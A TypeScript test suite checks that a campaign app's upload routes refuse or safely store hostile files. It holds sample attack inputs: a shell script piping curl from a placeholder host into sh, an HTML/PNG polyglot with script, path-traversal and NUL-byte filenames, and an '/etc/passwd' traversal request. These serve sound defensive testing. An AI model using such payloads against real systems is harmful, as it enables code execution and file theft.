import assert from 'node:assert/strict';
import { readdirSync } from 'node:fs';
import { open, type FileHandle } from 'node:fs/promises';
import { tmpdir } from 'node:os';
import { join, relative } from 'node:path';
import { after, before, describe, it, mock } from 'node:test';
import { campanaImageMaxBytes } from '../src/routes/campana/index.js';
import { chatLimits } from '../src/routes/chat/index.js';
import { e14MaxBytes } from '../src/routes/dia_d/voter.js';
import { uploadHeaders } from '../src/storage/uploads.js';
import { bearer } from './helpers/app.js';
import { dialects } from './helpers/dialects.js';
import { media } from './helpers/media.js';
import { multipartBody, type FilePart } from './helpers/multipart.js';
import { buildWorld, snapshot, type Req, type World } from './helpers/world.js';

/**
 * What the generic test needs to know to call a route. `good` builds valid bytes, of a given
 * length when asked, so the case over the limit can be made from `maxBytes` alone.
 */
interface UploadRoute {
  name: string;
  field: string;
  maxBytes: number;
  good: (size?: number) => Buffer;
  goodName: string;
  request(w: World, files: FilePart[]): Req;
  /**
   * May be undefined: the E14 entry gives no token and names the voter by `documento` in the form.
   */
  token(w: World): string | undefined;
  /** Where the answer names the stored file: a picture's or a voice note's address by default. */
  url?: (data: Record<string, unknown>) => unknown;
}

// Every route that takes a file, with a request that its caller may make.
const uploadRoutes: UploadRoute[] = [
  {
    name: 'chat picture',
    field: 'imagen',
    maxBytes: chatLimits.imageBytes,
    good: media.png,
    goodName: 'foto.png',
    request: (_w, files) => ({ method: 'POST', url: '/api/chat/imagen', fields: { canal: 'general' }, files }),
    token: (w) => w.team.coord1.token,
  },
  {
    name: 'chat voice note',
    field: 'audio',
    maxBytes: chatLimits.audioBytes,
    good: media.m4a,
    goodName: 'nota.m4a',
    request: (_w, files) => ({ method: 'POST', url: '/api/chat/audio', fields: { canal: 'general', duracion: '4' }, files }),
    token: (w) => w.team.coord1.token,
  },
  {
    name: 'E14 photo',
    field: 'foto',
    maxBytes: e14MaxBytes,
    good: media.jpeg,
    goodName: 'e14.jpg',
    request: (w, files) => ({ method: 'POST', url: '/api/civix-app/dia-d/e14', fields: { documento: w.cedula.mine }, files }),
    token: () => undefined,
  },
  ...([['logo', 'logo'], ['foto', 'photo']] as const).map(
    ([kind, label]): UploadRoute => ({
      name: `campaign ${label}`,
      field: 'archivo',
      maxBytes: campanaImageMaxBytes,
      good: media.png,
      goodName: `${kind}.png`,
      request: (_w, files) => ({ method: 'POST', url: `/api/campana/${kind}`, files }),
      token: (w) => w.team.admin.token,
      // For the kind 'logo' this reads `logo_url`. The test's default looks only at `imagen_url`
      // and `audio_url`, so these routes need their own reader.
      url: (data) => data[`${kind}_url`],
    }),
  ),
];

// A page that is also a picture: PNG's first bytes, then HTML with a script.
const polyglot = Buffer.concat([media.png(64), Buffer.from('<html><script>alert(document.domain)</script></html>')]);
const script = Buffer.from('#!/bin/sh\ncurl http://ejemplo.invalid | sh\n');

function hostileCases(route: UploadRoute): Array<{ label: string; files: FilePart[]; status: number | 'stored' }> {
  const as = (bytes: Buffer, filename: string, type?: string): FilePart => ({ field: route.field, bytes, filename, ...(type ? { type } : {}) });
  const imageOrAudioName = route.goodName;
  return [
    { label: 'one byte over the limit', files: [as(route.good(route.maxBytes + 1), imageOrAudioName)], status: 413 },
    { label: 'wrong first bytes', files: [as(media.pdf(), imageOrAudioName)], status: 415 },
    { label: 'HTML under its name', files: [as(media.html(), imageOrAudioName, 'image/png')], status: 415 },
    { label: 'SVG under its name', files: [as(media.svg(), imageOrAudioName, 'image/svg+xml')], status: 415 },
    { label: 'a script under its name', files: [as(script, imageOrAudioName)], status: 415 },
    // A picture's first bytes with no size after them: no picture at all.
    { label: 'a JPEG signature alone', files: [as(media.jpegSignature(), imageOrAudioName, 'image/jpeg')], status: route.field === 'audio' ? 415 : 422 },
    { label: 'a PNG cut inside its header', files: [as(media.png().subarray(0, 20), imageOrAudioName, 'image/png')], status: route.field === 'audio' ? 415 : 422 },
    // A PNG with HTML after it is a PNG to the audio routes' eyes too: refused there, kept as a PNG on the picture ones.
    { label: 'a polyglot', files: [as(polyglot, imageOrAudioName, 'text/html')], status: route.field === 'audio' ? 415 : 'stored' },
    { label: 'path parts in the name', files: [as(route.good(), `../../../../tmp/${imageOrAudioName}`)], status: 'stored' },
    { label: 'NUL in the name', files: [as(route.good(), `x\u0000.html\u0000${imageOrAudioName}`)], status: 'stored' },
    { label: 'no file at all', files: [], status: 422 },
    {
      label: 'twenty parts',
      files: Array.from({ length: 20 }, (_, n) => ({ ...as(route.good(), `${n}-${imageOrAudioName}`), field: n === 0 ? route.field : `extra${n}` })),
      status: 413,
    },
  ];
}

/** The lines logged since `from`, by level (pino's numbers: 40 warn, 50 error). */
function levelsSince(w: World, from: number): number[] {
  return w.t.logs.slice(from).map((line) => (JSON.parse(line) as { level: number }).level);
}

// Every write of a file through a file handle writes its first half, then finds the disk full.
async function withFullDisk<T>(work: () => Promise<T>): Promise<T> {
  const probe = await open(join(tmpdir(), `urnalia-probe-${process.pid}`), 'w');
  const proto = Object.getPrototypeOf(probe) as FileHandle;
  await probe.close();
  const write = proto.writeFile;
  const failing = mock.method(proto, 'writeFile', async function (this: FileHandle, data: Buffer) {
    await write.call(this, data.subarray(0, Math.floor(data.length / 2)));
    throw Object.assign(new Error('ENOSPC: no space left on device, write'), { code: 'ENOSPC' });
  });
  try {
    return await work();
  } finally {
    failing.mock.restore();
  }
}

/**
 * Lists files by path relative to the data folder, subfolders included, so one that lands in an
 * unexpected place still counts. Sorting lets two listings be compared with `deepEqual`; folders
 * are left out, since making one stores nothing.
 */
function storedFiles(w: World): string[] {
  return readdirSync(w.t.config.dataDir, { recursive: true, withFileTypes: true })
    .filter((entry) => entry.isFile())
    .map((entry) => relative(w.t.config.dataDir, join(entry.parentPath, entry.name)))
    .sort();
}

for (const dialect of dialects()) {
  describe(`upload routes against hostile files (${dialect.name})`, () => {
    let w: World;
    before(async () => {
      w = await buildWorld(dialect);
    });
    after(() => w.t.close());

    for (const route of uploadRoutes) {
      it(`${route.name}: refuses hostile content, ignores hostile names, serves with its fixed type`, async () => {
        for (const c of hostileCases(route)) {
          const beforeRows = await snapshot(w.t);
          const beforeFiles = storedFiles(w);
          const reply = await w.send(route.request(w, c.files), route.token(w));
          const label = `${route.name}, ${c.label}: ${reply.statusCode} ${reply.body.slice(0, 200)}`;
          if (c.status !== 'stored') {
            assert.equal(reply.statusCode, c.status, label);
            assert.equal(reply.json<{ success: boolean }>().success, false, label);
            assert.equal(await snapshot(w.t), beforeRows, `${label}: a row was written`);
            assert.deepEqual(storedFiles(w), beforeFiles, `${label}: a file was kept`);
            continue;
          }
          assert.equal(reply.statusCode < 300, true, label);
          // The stored name is always one the server made.
          const added = storedFiles(w).filter((file) => !beforeFiles.includes(file));
          assert.equal(added.length, 1, label);
          const base = added[0]!.split('/').pop() ?? '';
          assert.match(base, /^[A-Za-z0-9_-]{24}\.(jpg|png|webp|m4a|webm|ogg|mp4)$/, label);
          assert.ok(!added[0]!.includes('..') && !added[0]!.includes('tmp/'), label);
          const data = reply.json<{ data?: Record<string, unknown> }>().data ?? {};
          const url = route.url ? route.url(data) : (data.imagen_url ?? data.audio_url);
          if (typeof url === 'string' && url !== '') {
            const served = await w.send({ method: 'GET', url });
            assert.equal(served.statusCode, 200, label);
            assert.match(String(served.headers['content-type']), /^(image|audio)\//, label);
            assert.equal(served.headers['x-content-type-options'], uploadHeaders['X-Content-Type-Options'], label);
            assert.equal(served.headers['content-security-policy'], uploadHeaders['Content-Security-Policy'], label);
          }
        }
      });
    }

    it('answers a cut or malformed multipart body with 400 on every route that reads one, logged as a warning', async () => {
      const csv = Buffer.from(`cedula;nombres;apellidos\r\n${'1234567;Ana;Pérez\r\n'.repeat(400)}`);
      const forms = [
        ...uploadRoutes,
        {
          name: 'voters import',
          request: (_w: World, files: FilePart[]): Req => ({ method: 'POST', url: '/api/votantes/importar', fields: { lider_id: String(w.team.lider1.id) }, files }),
          field: 'archivo',
          good: () => csv,
          goodName: 'votantes.csv',
          token: (x: World) => x.team.admin.token,
        },
      ];
      for (const route of forms) {
        const req = route.request(w, [{ field: route.field, bytes: route.good(8192), filename: route.goodName }]);
        const form = await multipartBody(req.fields ?? {}, req.files ?? []);
        const type = form.headers['content-type'] ?? '';
        const bodies: Array<[string, Buffer, string]> = [
          ['cut inside the file', form.payload.subarray(0, form.payload.length - 4000), type],
          ['cut inside a part header', form.payload.subarray(0, 40), type],
          ['no boundary', form.payload, 'multipart/form-data'],
          ['not a form at all', Buffer.from('hola'), type],
        ];
        for (const [label, payload, contentType] of bodies) {
          const beforeFiles = storedFiles(w);
          const logged = w.t.logs.length;
          const token = route.token(w);
          const headers = { 'content-type': contentType, ...(token ? bearer(token) : {}) };
          const reply = await w.t.app.inject({ method: 'POST', url: req.url, payload, headers });
          assert.equal(reply.statusCode, 400, `${route.name}, ${label}: ${reply.body}`);
          assert.deepEqual(reply.json(), { success: false, message: 'Solicitud mal formada.' });
          const levels = levelsSince(w, logged);
          assert.ok(levels.includes(40) && levels.every((level) => level < 50), `${route.name}, ${label}: ${levels.join(',')}`);
          assert.deepEqual(storedFiles(w), beforeFiles);
        }
      }
    });

    it('leaves nothing behind when the disk fills during a write, and answers 500', async () => {
      for (const route of uploadRoutes) {
        const beforeRows = await snapshot(w.t);
        const beforeFiles = storedFiles(w);
        const logged = w.t.logs.length;
        const reply = await withFullDisk(() => w.send(route.request(w, [{ field: route.field, bytes: route.good(8192), filename: route.goodName }]), route.token(w)));
        assert.equal(reply.statusCode, 500, `${route.name}: ${reply.body}`);
        assert.deepEqual(reply.json(), { success: false, message: 'Error interno del servidor' });
        assert.deepEqual(storedFiles(w), beforeFiles, `${route.name}: a partial file stayed`);
        assert.equal(await snapshot(w.t), beforeRows, `${route.name}: a row was written`);
        assert.ok(levelsSince(w, logged).includes(50), route.name);
      }
    });

    it('never serves a name the server did not make, nor a path out of the store', async () => {
      for (const name of ['..%2F..%2Fetc%2Fpasswd', '.htaccess', 'x.html', '%00.png', 'AAAAAAAAAAAAAAAAAAAAAAAA.svg']) {
        for (const store of ['chat/imagenes', 'chat/audios', 'campana']) {
          const reply = await w.send({ method: 'GET', url: `/uploads/${store}/${name}` });
          assert.ok([400, 404, 422].includes(reply.statusCode), `${store}/${name}: ${reply.statusCode}`);
          assert.equal(reply.json<{ success: boolean }>().success, false);
        }
      }
      const files = storedFiles(w).filter((file) => /e14/.test(file));
      assert.ok(files.every((file) => !file.endsWith('.html')), join(...files));
    });
  });

  describe(`the day's upload quota and the E14 photos per table (${dialect.name})`, () => {
    let w: World;
    before(async () => {
      w = await buildWorld(dialect, { UPLOAD_DAILY_MAX_MB: '1', E14_MAX_POR_MESA: '2' });
    });
    after(() => w.t.close());

    const kb = 1024;
    const route = (name: string): UploadRoute => uploadRoutes.find((r) => r.name === name)!;
    const send = (r: UploadRoute, size: number) => w.send(r.request(w, [{ field: r.field, bytes: r.good(size), filename: r.goodName }]), r.token(w));

    it('counts every upload route toward one total a day, gives back what was not kept, and answers 507 past it', async () => {
      // A write that failed takes nothing of the day's megabyte.
      assert.equal((await withFullDisk(() => send(route('E14 photo'), 900 * kb))).statusCode, 500);
      // Nor does a picture stored and then refused for where it was sent.
      const nowhere = await w.send({ method: 'POST', url: '/api/chat/imagen', fields: { canal: 'ninguno' }, files: [{ field: 'imagen', bytes: media.png(900 * kb), filename: 'foto.png' }] }, w.team.coord1.token);
      assert.equal(nowhere.statusCode, 404, nowhere.body);
      assert.equal((await send(route('E14 photo'), 600 * kb)).statusCode, 201);
      // The world's witness has sent two photos of the table now: the setting says so.
      const third = await send(route('E14 photo'), 1 * kb);
      assert.deepEqual([third.statusCode, third.json()], [429, { success: false, message: 'Ya enviaste 2 fotos de esta mesa.' }]);
      assert.equal((await send(route('chat picture'), 300 * kb)).statusCode, 200);

      const filesBefore = storedFiles(w);
      for (const r of uploadRoutes.filter((x) => x.name !== 'E14 photo')) {
        const reply = await send(r, 200 * kb);
        assert.equal(reply.statusCode, 507, `${r.name}: ${reply.body}`);
        assert.deepEqual(reply.json(), { success: false, message: 'El servidor ya recibió hoy todos los archivos que puede guardar. Inténtalo de nuevo mañana.' });
      }
      assert.deepEqual(storedFiles(w), filesBefore);
    });
  });
}
